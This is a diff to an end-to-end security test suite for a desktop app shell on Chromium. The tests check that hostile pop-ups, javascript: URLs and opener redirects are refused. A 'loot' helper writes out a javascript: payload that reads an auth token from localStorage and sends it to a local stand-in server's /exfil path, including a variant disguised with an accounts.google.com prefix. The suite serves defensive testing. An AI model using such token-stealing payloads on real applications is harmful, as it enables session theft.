@@ -131,6 +131,12 @@ fetch('/__report', { method: 'POST', body: JSON.stringify({ page: 'pop-up', from
 });
 `;
 
+// The API base names the public website's host too, whose pages the shell
+// brings back into the app: it must not be the foreign pages' 127.0.0.1.
+// Signed out, the shell itself sends nothing there; the web application's
+// API requests reach the API stand-in through the app origin's "/api/".
+const API_BASE = 'http://api.talvix.test/api';
+
 describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { timeout: 240_000 }, () => {
   let display: VirtualDisplay;
   let api: ApiStandIn;
@@ -144,9 +150,7 @@ describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { t
 
   beforeAll(async () => {
     display = await startVirtualDisplay();
-    // The API's host is also the website's (whose pages the shell maps to
-    // the app): it must not be the foreign pages' 127.0.0.1.
-    api = await startApiStandIn({ acceptTokens: /^standin-/, host: 'localhost' });
+    api = await startApiStandIn({ acceptTokens: /^standin-/ });
     foreign = await startServer((_request, response, url) => {
       const pages: Record<string, string> = { '/hostile': HOSTILE, '/frame': FRAME, '/opener-navigates': OPENER_NAVIGATES };
       const script = pages[url.pathname];
@@ -203,7 +207,7 @@ describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { t
       return false;
     });
     configHome = makeConfigHome();
-    shell = startShell({ configHome, display: display.display, env: { TALVIX_FRONTEND_URL: app.origin, TALVIX_API_URL: api.url } });
+    shell = startShell({ configHome, display: display.display, env: { TALVIX_FRONTEND_URL: app.origin, TALVIX_API_URL: API_BASE } });
     await waitFor(() => app.hits.some((hit) => hit.path === '/__next'), 'the app page to start driving', 60_000);
   });
 
@@ -237,7 +241,7 @@ describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { t
 
   it('answers the web application on its origin: the bridge, and the client header on its API requests', async () => {
     expect(await inApp('return typeof talvixDesktop')).toBe('object');
-    expect(await inApp('return talvixDesktop.apiBase')).toBe(api.url);
+    expect(await inApp('return talvixDesktop.apiBase')).toBe(API_BASE);
     expect(await inApp('return (await talvixDesktop.getLocalRecordingState()).state')).toBe('idle');
     expect(await inApp('return typeof (await talvixDesktop.getCaptureDiagnostics()).backend.platform')).toBe('string');
     expect(await inApp(`return (await fetch('/api/auth/me/', { headers: { Authorization: 'Token standin-none' } })).status`)).toBeGreaterThan(0);
@@ -273,8 +277,10 @@ describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { t
   });
 
   it('never opens a foreign pop-up, hands it to the system browser instead, and opens one of the app', async () => {
-    for (let i = 0; i < 6; i += 1) await inApp(`window.open(${JSON.stringify(`${foreign.origin}/hostile?from=popup-${i}`)}, '', 'popup,width=400,height=300'); return 1`);
-    for (let i = 0; i < 6; i += 1) await waitFor(() => output().includes(`[chromium-engine] open-external: ${foreign.origin}/hostile?from=popup-${i}`), `pop-up ${i} to go to the system browser`);
+    // Refused pop-ups once reached their server now and then: enough tries to see it.
+    const POPUPS = 10;
+    for (let i = 0; i < POPUPS; i += 1) await inApp(`window.open(${JSON.stringify(`${foreign.origin}/hostile?from=popup-${i}`)}, '', 'popup,width=400,height=300'); return 1`);
+    for (let i = 0; i < POPUPS; i += 1) await waitFor(() => output().includes(`[chromium-engine] open-external: ${foreign.origin}/hostile?from=popup-${i}`), `pop-up ${i} to go to the system browser`);
     // The control: a pop-up of the app's origin opens and loads.
     await inApp(`window.__appPopup = window.open('/app?popup', '', 'popup,width=400,height=300'); return 1`);
     await waitFor(() => app.hits.some((hit) => hit.path === '/app?popup'), 'the app pop-up to load');
@@ -285,7 +291,9 @@ describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { t
 
   it('never runs a refused javascript: pop-up, with or without a sign-in host in it, while the same script run by the page does', async () => {
     await inApp(`localStorage.setItem('auth_token', 'standin-secret'); return 1`);
-    const loot = (mark: string): string => `new Image().src = ${JSON.stringify(`${foreign.origin}/exfil-${mark}?t=`)} + encodeURIComponent(localStorage.getItem('auth_token'))`;
+    // Ends in void: a javascript: URL whose value is a text replaces its
+    // document with it, and the image with the old one, before it loads.
+    const loot = (mark: string): string => `new Image().src = ${JSON.stringify(`${foreign.origin}/exfil-${mark}?t=`)} + encodeURIComponent(localStorage.getItem('auth_token')); void 0`;
     const RUNS = 8;
     for (let i = 0; i < RUNS; i += 1) {
       const url = i % 2 === 0 ? `javascript:${loot(`plain-${i}`)}` : `javascript://accounts.google.com/%0a${encodeURIComponent(loot(`provider-${i}`))}`;
@@ -303,11 +311,16 @@ describe.skipIf(!haveTools)('the shell under attack on the Chromium engine', { t
   });
 
   it('keeps a redirected pop-up from sending the main window to a foreign page, and lets it send it to the app', async () => {
-    const RUNS = 4;
+    const RUNS = 6;
     const before = await inApp('return location.href');
+    // The foreign pop-up on the same site as the app (one process), and on
+    // another (localhost: a process of its own, which reaches the opener
+    // only through the browser).
+    const sites = [foreign.origin, foreign.origin.replace('127.0.0.1', 'localhost')];
     for (let i = 0; i < RUNS; i += 1) {
-      const target = `${foreign.origin}/hostile?from=opener-${i}`;
-      const popup = `${foreign.origin}/opener-navigates?from=attack-${i}&to=${encodeURIComponent(target)}`;
+      const site = sites[i % 2];
+      const target = `${site}/hostile?from=opener-${i}`;
+      const popup = `${site}/opener-navigates?from=attack-${i}&to=${encodeURIComponent(target)}`;
       await inApp(`window.open('/redirect?to=' + encodeURIComponent(${JSON.stringify(popup)}), 'opener-${i}', 'popup,width=400,height=300'); return 1`);
       await waitFor(() => output().includes(`[chromium-engine] open-external: ${target}`), `the opener navigation ${i} to go to the system browser`);
       const [seen] = reportsFrom('pop-up', `?from=attack-${i}&to=${encodeURIComponent(target)}`);
